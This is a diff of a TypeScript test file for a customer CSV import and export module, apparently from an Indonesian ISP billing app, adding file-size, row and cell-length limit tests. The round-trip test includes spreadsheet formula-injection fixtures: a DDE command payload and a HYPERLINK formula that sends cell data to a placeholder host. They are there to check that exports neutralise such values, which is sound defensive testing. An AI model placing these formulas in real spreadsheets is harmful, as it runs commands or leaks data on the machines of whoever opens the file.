@@ -1,7 +1,22 @@
-import { test } from 'node:test';
+import { describe, test } from 'node:test';
 import assert from 'node:assert/strict';
 import { csv } from '../alat/csv.ts';
-import { bacaCsv, bacaImporTeks, barisKePelanggan, Kenal, rencanaImpor, tanggalImpor, teksBerkas, teksRencana } from './baca.ts';
+import {
+  BARIS_MAKS,
+  bacaCsv,
+  bacaImporTeks,
+  barisKePelanggan,
+  GalatImpor,
+  Kenal,
+  PANJANG_MAKS,
+  rencanaImpor,
+  SEL_MAKS,
+  tanggalImpor,
+  teksBerkas,
+  teksRencana,
+  tolakUkuran,
+  UKURAN_MAKS,
+} from './baca.ts';
 import { barisPelanggan } from './ekspor.ts';
 import type { Paket, Pelanggan } from '../inti/rekam.ts';
 
@@ -118,10 +133,88 @@ test('a customer export reads back as the same customers', () => {
   const pelanggan = [
     p({ nama: 'Budi "Bud" Santoso', pppoe: 'budi1', telepon: '6281234567890', hargaPaket: 150000, lokasi: 'Blok A', alamat: 'Jl. Mawar; No 1\nRT 2', tglDaftar: '2025-03-09', tglTagihan: 9, catatan: '- pasang ulang' }),
     p({ nama: '=Cici', pppoe: 'cici', hargaPaket: 175000, lokasi: 'Blok B', tglDaftar: '2024-12-31', tglTagihan: 31 }),
+    // formulas that start like a negative number, and texts that look guarded already
+    p({ nama: "-2+3+cmd|' /C calc'!A0", pppoe: '-', alamat: '-1+HYPERLINK("https://contoh.test/?"&B2,"Klik")', catatan: "'=sudah dijaga", lokasi: "'-5", tglDaftar: '2025-01-01' }),
+    p({ nama: '-5', pppoe: '+62', alamat: '@x', catatan: '\rcmd', lokasi: 'Umum', telepon: '12,5', tglDaftar: '2025-01-02' }),
   ];
   const kembali = bacaImporTeks(csv(barisPelanggan({ pelanggan, paket: PAKET })), PAKET, HARI).map((b) => b.isian);
   assert.deepEqual(
     kembali.map((x) => [x.nama, x.pppoe, x.telepon, x.hargaPaket, x.lokasi, x.alamat, x.tglDaftar, x.tglTagihan, x.catatan]),
     pelanggan.map((x) => [x.nama, x.pppoe, x.telepon, x.hargaPaket, x.lokasi, x.alamat, x.tglDaftar, x.tglTagihan, x.catatan]),
   );
+});
+
+describe('limits of a customer file', () => {
+  const judul = 'Nama;PPPOE;IP_Address;No_WA;Alamat;Tgl_Daftar;Tgl_Tagihan;Nama_Paket;Lokasi;Catatan\n';
+  const galat = (f: () => unknown): string => {
+    try {
+      f();
+    } catch (e) {
+      if (e instanceof GalatImpor) return e.message;
+      throw e;
+    }
+    return '';
+  };
+
+  test('a file over 5 MB is refused from its size, in words', () => {
+    assert.equal(tolakUkuran(0), '');
+    assert.equal(tolakUkuran(UKURAN_MAKS), '');
+    assert.equal(tolakUkuran(19 * 1024 * 1024), 'File terlalu besar (19,0 MB). Paling besar 5 MB per file: bagi daftar pelanggan menjadi beberapa file.');
+    assert.match(tolakUkuran(UKURAN_MAKS + 1), /^File terlalu besar \(5,0 MB\)/);
+  });
+
+  test('more customers than 20,000 are refused, and reading stops there', () => {
+    const baris = (n: number) => judul + Array.from({ length: n }, (_, i) => `Pelanggan ${i};p${i}\n`).join('');
+    assert.equal(bacaImporTeks(baris(BARIS_MAKS), PAKET, HARI).length, BARIS_MAKS);
+    // empty lines are no customers
+    assert.equal(bacaImporTeks(baris(BARIS_MAKS) + '\n;;\n\n', PAKET, HARI).length, BARIS_MAKS);
+    const lebih = 'File berisi lebih dari 20.000 baris pelanggan. Bagi menjadi beberapa file, paling banyak 20.000 baris per file.';
+    assert.equal(galat(() => bacaImporTeks(baris(BARIS_MAKS + 1), PAKET, HARI)), lebih);
+    // what follows the limit is never read: an endless quoted cell after it is not what is reported
+    assert.equal(galat(() => bacaImporTeks(baris(BARIS_MAKS + 1) + '"' + 'x'.repeat(3 * SEL_MAKS), PAKET, HARI)), lebih);
+  });
+
+  test('a cell longer than the field it fills is refused, every such cell named, before anything is sent', () => {
+    const panjang = (n: number) => 'a'.repeat(n);
+    // column, its limit as the service checks it
+    const kolom: [number, keyof typeof PANJANG_MAKS, number][] = [
+      [0, 'Nama', 100],
+      [1, 'PPPOE', 100],
+      [2, 'IP_Address', 100],
+      [3, 'No_WA', 30],
+      [4, 'Alamat', 500],
+      [8, 'Lokasi', 100],
+      [9, 'Catatan', 2000],
+    ];
+    for (const [i, nama, maks] of kolom) {
+      assert.equal(PANJANG_MAKS[nama], maks, nama);
+      const sel = (v: string) => Array.from({ length: 10 }, (_, j) => (j === i ? v : j === 0 ? 'Budi' : '')).join(';');
+      // blanks around the text are not counted: the service trims them
+      assert.equal(bacaImporTeks(judul + sel(panjang(maks)) + '\n' + sel(`"  ${'b'.repeat(maks)}  "`) + '\n', PAKET, HARI).length, 2, nama);
+      const pesan = galat(() => bacaImporTeks(judul + 'Ani;ani\n' + sel(panjang(maks + 1)) + '\n', PAKET, HARI));
+      const siapa = i === 0 ? panjang(30) + '…' : 'Budi';
+      assert.equal(pesan, `Tidak ada yang diimport: ada isi yang lebih panjang dari kolomnya. Perbaiki file lalu pilih lagi.\nBaris 3 (${siapa}): ${nama} ${(maks + 1).toLocaleString('id-ID')} karakter, paling banyak ${maks.toLocaleString('id-ID')}.`, nama);
+    }
+    // many: the first few named, the rest counted
+    const banyak = judul + Array.from({ length: 8 }, (_, i) => `P${i};${panjang(101)}`).join('\n');
+    const pesan = galat(() => bacaImporTeks(banyak, PAKET, HARI)).split('\n');
+    assert.deepEqual([pesan.length, pesan[1], pesan.at(-1)], [7, 'Baris 2 (P0): PPPOE 101 karakter, paling banyak 100.', '… dan 3 lainnya.']);
+  });
+
+  test("the limits are the service's own for the fields they fill", async () => {
+    const { AKSI_LAYANAN } = await import('../../../server/src/aksi/daftar.ts');
+    const skema = AKSI_LAYANAN.add_pelanggan.skema;
+    const medan: Record<keyof typeof PANJANG_MAKS, string> = { Nama: 'nama', PPPOE: 'pppoe', IP_Address: 'ipAddress', No_WA: 'telepon', Alamat: 'alamat', Lokasi: 'lokasi', Catatan: 'catatan' };
+    for (const [kolom, maks] of Object.entries(PANJANG_MAKS) as [keyof typeof PANJANG_MAKS, number][]) {
+      assert.equal(skema.safeParse({ [medan[kolom]]: 'a'.repeat(maks) }).success, true, kolom);
+      assert.equal(skema.safeParse({ [medan[kolom]]: 'a'.repeat(maks + 1) }).success, false, kolom);
+    }
+  });
+
+  test('a cell longer than any field stops reading where it is', () => {
+    const teks = judul + 'Budi;b\nAni;"' + 'x'.repeat(20 * SEL_MAKS);
+    assert.equal(galat(() => bacaImporTeks(teks, PAKET, HARI)), 'Baris 3, kolom 2: isinya lebih dari 4.000 karakter. Tidak ada kolom pelanggan sepanjang itu; periksa file-nya.');
+    assert.equal(galat(() => bacaCsv('a;' + 'y'.repeat(SEL_MAKS + 1), { sel: SEL_MAKS })), 'Baris 1, kolom 2: isinya lebih dari 4.000 karakter. Tidak ada kolom pelanggan sepanjang itu; periksa file-nya.');
+    assert.deepEqual(bacaCsv('a;' + 'y'.repeat(SEL_MAKS), { sel: SEL_MAKS }), [['a', 'y'.repeat(SEL_MAKS)]]);
+  });
 });
